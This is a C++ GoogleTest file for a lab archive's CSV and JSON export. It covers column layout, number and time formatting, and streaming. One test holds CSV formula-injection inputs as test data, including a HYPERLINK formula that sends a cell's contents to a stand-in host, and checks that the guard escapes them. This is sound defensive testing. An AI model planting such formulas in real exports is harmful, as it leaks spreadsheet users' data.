// The exports as a spreadsheet and a LIMS read them: text that cannot turn into a formula, a
// number or a date, one fixed set of columns keyed by caption and unit whatever the rows and
// stations, the long form, the times with their offset and the JSON keys.
#include "ArchiveExport.h"
#include "ArchiveRecord.h"
#include "ArchiveTestSupport.h"

#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>

#include <gtest/gtest.h>

using namespace archive;
using archivetest::ParseCsv;
using archivetest::Shown;

namespace {

const QTimeZone kMoscow = QTimeZone(3 * 3600);

// Captions 0..31 with the given ones at their journal columns.
QStringList CaptionsWith(const std::map<int, QString>& at)
{
    QStringList c = archivetest::Captions();
    for (const auto& [col, caption] : at)
        c[col] = caption;
    return c;
}

ArchiveRow Measured(const QString& station, const QStringList& captions, const std::map<int, QString>& values,
                    const QString& sample = QStringLiteral("Проба"))
{
    QStringList cells(kCellCount);
    cells[0] = sample;
    cells[1] = QStringLiteral("02.01.2027");
    cells[2] = QStringLiteral("22:22:17");
    for (const auto& [col, text] : values)
        cells[col - 1] = text;
    ArchiveRow r = RowFromCells(cells, captions, station, QStringLiteral("h"), QStringLiteral("/j/j.txt"));
    r.device = 3;
    return r;
}

// The wide CSV as header → field, one map per line.
std::vector<std::map<QString, QString>> WideTable(const QByteArray& csv, CsvStyle style, QStringList* header = nullptr)
{
    const bool ru = style == CsvStyle::Russian;
    const auto table = ParseCsv(QString::fromUtf8(csv.mid(ru ? 3 : 0)), ru ? u';' : u',');
    std::vector<std::map<QString, QString>> lines;
    if (table.empty())
        return lines;
    if (header)
        *header = table[0];
    for (std::size_t i = 1; i < table.size(); ++i) {
        std::map<QString, QString> line;
        EXPECT_EQ(table[i].size(), table[0].size()) << "line " << i;
        for (int c = 0; c < table[0].size() && c < table[i].size(); ++c)
            line[table[0][c]] = table[i][c];
        lines.push_back(line);
    }
    return lines;
}

}  // namespace

TEST(ArchiveExport, TextThatASpreadsheetWouldReadAsSomethingElse)
{
    const struct {
        const char* name;
        const char* text;
        const char* russian;
        const char* c;
    } cases[] = {
        {"formula", "=1+1", "'=1+1", "'=1+1"},
        {"hyperlink", "=HYPERLINK(\"http://x.example/?\"&A1;\"y\")", "'=HYPERLINK(\"http://x.example/?\"&A1;\"y\")",
         "'=HYPERLINK(\"http://x.example/?\"&A1;\"y\")"},
        {"plus", "+7 (900)", "'+7 (900)", "'+7 (900)"},
        {"minus", "-5", "'-5", "'-5"},
        {"at", "@SUM(A1)", "'@SUM(A1)", "'@SUM(A1)"},
        {"tab", "\tx", "'\tx", "'\tx"},
        {"carriage return", "\rx", "'\rx", "'\rx"},
        {"leading zeros", "0012", "=\"0012\"", "0012"},
        {"date-like", "1.2", "=\"1.2\"", "1.2"},
        {"month", "1 янв", "=\"1 янв\"", "1 янв"},
        {"quote inside", "Проба \"5\"", "=\"Проба \"\"5\"\"\"", "Проба \"5\""},
        {"truth word", "Истина", "=\"Истина\"", "Истина"},
        {"plain word", "Пиво светлое", "Пиво светлое", "Пиво светлое"},
        {"apostrophe", "'0012", "=\"'0012\"", "'0012"},
        {"empty", "", "", ""},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(CsvText(QString::fromUtf8(c.text), CsvStyle::Russian), QString::fromUtf8(c.russian)) << c.name;
        EXPECT_EQ(CsvText(QString::fromUtf8(c.text), CsvStyle::C), QString::fromUtf8(c.c)) << c.name;
    }
    // Longer than a formula's text constant may be: as it is.
    const QString longText = QString(300, u'7');
    EXPECT_EQ(CsvText(longText, CsvStyle::Russian), longText);
}

TEST(ArchiveExport, ColumnsAreFixedAndKeyedByCaptionAndUnit)
{
    // Station A: the built-in order, its Доп.пок.2 renamed pH. Station B: its own order, other
    // spellings of the same parameters, and a parameter of its own in column 6.
    const QStringList a = CaptionsWith({{5, "Темпер.,°С "}, {6, "Спирт,%    "}, {9, "Плотность"}, {23, "pH"}});
    const QStringList b =
        CaptionsWith({{5, "Спирт, %"}, {6, "Кислотность,г/л"}, {7, "Темпер. , °С"}, {9, "плотность"}, {23, "Доп.пок.2"}});
    const ArchiveRow rowA = Measured(QStringLiteral("Линия A"), a, {{5, "20,00"}, {6, "4,50"}, {9, "0,99820"}, {23, "3,20"}});
    const ArchiveRow rowB = Measured(QStringLiteral("Линия B"), b, {{5, "5,25"}, {6, "6,10"}, {7, "19,50"}, {9, "1,00210"}});
    const ArchiveRow densityOnly = Measured(QStringLiteral("Линия A"), a, {{9, "0,99700"}});

    for (const CsvStyle style : {CsvStyle::Russian, CsvStyle::C}) {
        SCOPED_TRACE(style == CsvStyle::Russian ? "Russian" : "C");
        QStringList header1, header2;
        const auto both = WideTable(FormatCsv({rowA, rowB}, style, kMoscow), style, &header1);
        const auto one = WideTable(FormatCsv({densityOnly}, style, kMoscow), style, &header2);
        // Two searches with other rows, other stations: the same columns.
        EXPECT_EQ(header1, header2);
        ASSERT_EQ(header1.size(), 6 + 27 + 3);
        EXPECT_EQ(header1.indexOf(QStringLiteral("Плотность")), 10);
        EXPECT_EQ(header1[header1.size() - 2], QStringLiteral("Получено сервером"));
        EXPECT_EQ(header1.last(), QStringLiteral("Изменений"));
        ASSERT_EQ(both.size(), 2u);
        ASSERT_EQ(one.size(), 1u);
        const QChar point = style == CsvStyle::Russian ? u',' : u'.';
        auto num = [point](const char* text) { return QString::fromLatin1(text).replace(u',', point); };
        EXPECT_EQ(one[0].at("Плотность"), num("0,99700"));
        // Each row's values under its own captions.
        EXPECT_EQ(both[0].at("Темпер.,°С"), num("20,00"));
        EXPECT_EQ(both[0].at("Спирт,%"), num("4,50"));
        EXPECT_EQ(both[0].at("Плотность"), num("0,99820"));
        EXPECT_EQ(both[1].at("Спирт,%"), num("5,25"));
        EXPECT_EQ(both[1].at("Темпер.,°С"), num("19,50"));
        EXPECT_EQ(both[1].at("Плотность"), num("1,00210"));
        // Parameters not among the columns: with their captions, never under another's column.
        EXPECT_EQ(Shown(both[0].at("Прочие показатели")), QStringLiteral("pH: ") + num("3,20"));
        EXPECT_EQ(Shown(both[1].at("Прочие показатели")), QStringLiteral("Кислотность,г/л: ") + num("6,10"));
        EXPECT_EQ(both[0].at("Доп.пок.2"), QString());
        EXPECT_EQ(both[1].at("Экстракт,%"), QString());
        // The key and the analyser in every line.
        EXPECT_EQ(Shown(both[0].at("Ключ")), rowA.key);
        EXPECT_EQ(both[1].at("Прибор"), QStringLiteral("3"));
    }
}

TEST(ArchiveExport, NumbersStayNumbersAndTimesCarryTheirForm)
{
    const QStringList captions = CaptionsWith({{7, "Экстракт,%"}, {8, "Экстр.сахар,%"}});
    ArchiveRow r = Measured(QStringLiteral("Линия 1"), captions, {{5, "-1,25"}, {6, "+4,50"}, {7, "1,50000000E+10"}, {8, "---"}},
                            QStringLiteral("0012"));
    r.receivedAt = QDateTime(QDate(2027, 1, 2), QTime(19, 30, 0), Qt::UTC);
    const auto ru = WideTable(FormatCsv({r}, CsvStyle::Russian, kMoscow), CsvStyle::Russian);
    const auto c = WideTable(FormatCsv({r}, CsvStyle::C, kMoscow), CsvStyle::C);
    ASSERT_EQ(ru.size(), 1u);
    ASSERT_EQ(c.size(), 1u);
    const QStringList cols = {"Темпер.,°С", "Спирт,%", "Экстракт,%"};
    EXPECT_EQ(ru[0].at(cols[0]), QStringLiteral("-1,25"));  // a negative number, no "'"
    EXPECT_EQ(c[0].at(cols[0]), QStringLiteral("-1.25"));
    EXPECT_EQ(ru[0].at(cols[1]), QStringLiteral("4,50"));
    EXPECT_EQ(ru[0].at(cols[2]), QStringLiteral("1,50000000E+10"));
    EXPECT_EQ(c[0].at(cols[2]), QStringLiteral("1.50000000E+10"));
    EXPECT_EQ(ru[0].at("Экстр.сахар,%"), QStringLiteral("'---"));  // text in a value column
    EXPECT_EQ(ru[0].at("Проба"), QStringLiteral("=\"0012\""));
    EXPECT_EQ(c[0].at("Проба"), QStringLiteral("0012"));
    EXPECT_EQ(ru[0].at("Дата и время"), QStringLiteral("02.01.2027 22:22:17"));
    EXPECT_EQ(c[0].at("Дата и время"), QStringLiteral("2027-01-02T22:22:17+03:00"));
    EXPECT_EQ(ru[0].at("Получено сервером"), QStringLiteral("02.01.2027 22:30:00"));
    EXPECT_EQ(c[0].at("Получено сервером"), QStringLiteral("2027-01-02T22:30:00+03:00"));
    // The offset is the one the zone had on that day.
    const QTimeZone berlin("Europe/Berlin");
    if (berlin.isValid()) {
        EXPECT_EQ(IsoInstant(QDateTime(QDate(2027, 1, 2), QTime(8, 0), Qt::UTC), berlin), "2027-01-02T08:00:00+01:00");
        EXPECT_EQ(IsoInstant(QDateTime(QDate(2027, 7, 2), QTime(8, 0), Qt::UTC), berlin), "2027-07-02T08:00:00+02:00");
    }
    EXPECT_EQ(IsoInstant(QDateTime(QDate(2027, 1, 2), QTime(8, 0), Qt::UTC), QTimeZone(-16200)),
              "2027-01-02T08:00:00-04:30");
}

TEST(ArchiveExport, LongCsvHasOneLinePerValueAndJsonKeepsUnitsAndShownDigits)
{
    const QStringList b = CaptionsWith({{5, "Спирт, %"}, {6, "Кислотность,г/л"}, {9, "Плотность"}});
    const ArchiveRow r = Measured(QStringLiteral("=Линия"), b, {{5, "5,25"}, {6, "-0,10"}, {9, "0,99820"}}, "0012");
    const QByteArray csv = FormatCsvLong({r}, kMoscow);
    EXPECT_FALSE(csv.startsWith("\xEF\xBB\xBF"));
    const auto table = ParseCsv(QString::fromUtf8(csv), u',');
    ASSERT_EQ(table.size(), 4u);
    EXPECT_EQ(table[0], (QStringList{"key", "station", "device", "sample", "captured_at", "received_at", "parameter", "unit",
                                     "value", "changes"}));
    const QStringList common = {r.key, "'=Линия", "3", "0012", "2027-01-02T22:22:17+03:00", ""};
    // Not read from an archive: its count of changes is not known.
    EXPECT_EQ(table[1], (common + QStringList{"Спирт", "%", "5.25", ""}));
    EXPECT_EQ(table[2], (common + QStringList{"Кислотность", "г/л", "-0.10", ""}));
    EXPECT_EQ(table[3], (common + QStringList{"Плотность", "", "0.99820", ""}));

    const QJsonArray json = QJsonDocument::fromJson(FormatJson({r}, kMoscow)).array();
    ASSERT_EQ(json.size(), 1);
    const QJsonObject o = json[0].toObject();
    EXPECT_EQ(o.keys(), (QStringList{"calibration", "captured_at", "changes", "device", "host", "journal", "key", "parameters",
                                     "port", "received_at", "sample", "station", "values"}));
    EXPECT_TRUE(o["changes"].isNull());
    EXPECT_EQ(o["captured_at"].toString(), QStringLiteral("2027-01-02T22:22:17+03:00"));
    EXPECT_TRUE(o["received_at"].isNull());
    EXPECT_EQ(o["station"].toString(), QStringLiteral("=Линия"));  // JSON needs no guard
    EXPECT_EQ(o["values"].toObject()["Плотность"].toDouble(), 0.9982);
    const QJsonArray p = o["parameters"].toArray();
    ASSERT_EQ(p.size(), 3);
    const QJsonObject density = p[2].toObject();
    EXPECT_EQ(density["caption"].toString(), QStringLiteral("Плотность"));
    EXPECT_EQ(density["parameter"].toString(), QStringLiteral("Плотность"));
    EXPECT_EQ(density["unit"].toString(), QString());
    EXPECT_EQ(density["value"].toDouble(), 0.9982);
    EXPECT_EQ(density["shown"].toString(), QStringLiteral("0,99820"));
    EXPECT_EQ(p[0].toObject()["unit"].toString(), QStringLiteral("%"));
    EXPECT_EQ(p[0].toObject()["parameter"].toString(), QStringLiteral("Спирт"));
}

TEST(ArchiveTimeText, TimesAreReadAndWrittenByDigitsAsTheFormatsWouldBe)
{
    const struct {
        const char* name;
        const char* text;
        QDateTime expected;  // invalid: refused
    } reads[] = {
        {"an instant with milliseconds", "2026-10-25T01:30:00.250Z", QDateTime(QDate(2026, 10, 25), QTime(1, 30, 0, 250), Qt::UTC)},
        {"an instant in whole seconds", "2026-10-25T01:30:07Z", QDateTime(QDate(2026, 10, 25), QTime(1, 30, 7), Qt::UTC)},
        {"a wall-clock time", "2027-01-02T22:22:17", QDateTime(QDate(2027, 1, 2), QTime(22, 22, 17), Qt::UTC)},
        {"no such day", "2026-02-30T08:00:00", QDateTime()},
        {"no such hour", "2026-03-01T24:00:00", QDateTime()},
        {"a letter among the digits", "2026-03-0xT08:00:00", QDateTime()},
        {"a space for the T", "2026-03-01 08:00:00", QDateTime()},
        {"a date only", "2026-03-01", QDateTime()},
        {"nothing", "", QDateTime()},
    };
    for (const auto& r : reads) {
        const QDateTime read = ReadIsoTime(QString::fromLatin1(r.text));
        EXPECT_EQ(read, r.expected) << r.name;
        EXPECT_EQ(read.isValid(), r.expected.isValid()) << r.name;
        if (r.expected.isValid())
            EXPECT_EQ(read.timeSpec(), Qt::UTC) << r.name;
    }
    for (const QDateTime& t : {QDateTime(QDate(2026, 3, 1), QTime(8, 5, 9), Qt::UTC), QDateTime(QDate(999, 12, 31), QTime(23, 59, 59), Qt::UTC),
                               QDateTime(QDate(2027, 1, 2), QTime(0, 0), Qt::UTC)}) {
        EXPECT_EQ(IsoTime(t), t.toString(QStringLiteral("yyyy-MM-ddTHH:mm:ss"))) << t.toString().toStdString();
        EXPECT_EQ(RussianTime(t), t.toString(QStringLiteral("dd.MM.yyyy HH:mm:ss"))) << t.toString().toStdString();
    }
    EXPECT_TRUE(IsoTime(QDateTime()).isEmpty());
}

TEST(ArchiveValuesText, ValuesReadBackAsWrittenWithOrWithoutEscapes)
{
    auto value = [](int column, const char* caption, const char* unit, const char* text) {
        ArchiveValue v;
        v.column = column;
        v.caption = QString::fromUtf8(caption);
        v.unit = QString::fromUtf8(unit);
        v.text = QString::fromUtf8(text);
        return v;
    };
    const struct {
        const char* name;
        std::vector<ArchiveValue> values;
    } cases[] = {
        {"none", {}},
        {"plain Cyrillic", {value(6, "Спирт,%", "%", "4,50"), value(9, "Плотность", "", "1,0123")}},
        {"a quote and a backslash", {value(7, "Экстр\"акт", "г\\л", "\"5\"")}},
        {"control characters and a non-BMP character", {value(8, "Таб\tи\nперевод", "", "😀 \x01")}},
        {"a text that is no number", {value(31, "Доп.пок.6", "", "нет")}},
    };
    for (const auto& c : cases) {
        const std::vector<ArchiveValue> read = ValuesFromJson(ValuesJson(c.values));
        ASSERT_EQ(read.size(), c.values.size()) << c.name;
        for (std::size_t i = 0; i < read.size(); ++i) {
            EXPECT_EQ(read[i].column, c.values[i].column) << c.name;
            EXPECT_EQ(read[i].caption, c.values[i].caption) << c.name;
            EXPECT_EQ(read[i].unit, c.values[i].unit) << c.name;
            EXPECT_EQ(read[i].text, c.values[i].text) << c.name;
            EXPECT_EQ(read[i].number, ValueNumber(c.values[i].text)) << c.name;
        }
    }
    EXPECT_TRUE(ValuesFromJson(QStringLiteral("[[1,\"a\"")).empty()) << "cut short";
    EXPECT_TRUE(ValuesFromJson(QString()).empty());
}

TEST(ArchiveExport, StreamedCsvIsTheListsCsvInPiecesOfWholeLines)
{
    // Enough rows for several pieces; texts a CSV must quote or mark, a value no column takes and
    // a time the server received.
    std::vector<ArchiveRow> many = archivetest::Rows(QStringLiteral("Линия"), 3000);
    many[7].sample = QStringLiteral("Проба; \"тёмная\"\nвторая строка");
    many[8].sample = QStringLiteral("=1+2");
    many[9] = Measured(QStringLiteral("Линия"), CaptionsWith({{20, QStringLiteral("Новый, мг/л")}}),
                       {{20, QStringLiteral("7,5")}});
    many[10].receivedAt = QDateTime(QDate(2027, 1, 2), QTime(19, 22, 17, 250), Qt::UTC);
    const struct {
        const char* name;
        std::vector<ArchiveRow> rows;
    } cases[] = {{"no row", {}}, {"one row", {many[7]}}, {"3000 rows", many}};
    for (const auto& c : cases)
        for (const CsvStyle style : {CsvStyle::Russian, CsvStyle::C}) {
            SCOPED_TRACE(std::string(c.name) + (style == CsvStyle::C ? ", C" : ", Russian"));
            std::vector<QByteArray> pieces;
            CsvStream stream(style, [&pieces](const QByteArray& piece) { pieces.push_back(piece); }, kMoscow);
            EXPECT_TRUE(pieces.empty()) << "the header went before a row did";
            for (const ArchiveRow& row : c.rows)
                stream.add(row);
            stream.finish();
            QByteArray whole;
            for (const QByteArray& piece : pieces) {
                EXPECT_TRUE(piece.isEmpty() || piece.endsWith("\r\n")) << "a piece ends inside a line";
                whole += piece;
            }
            EXPECT_EQ(whole, FormatCsv(c.rows, style, kMoscow));
            if (c.rows.size() > 1000)
                EXPECT_GT(pieces.size(), 2u) << "the rows were held, not streamed";
        }
}
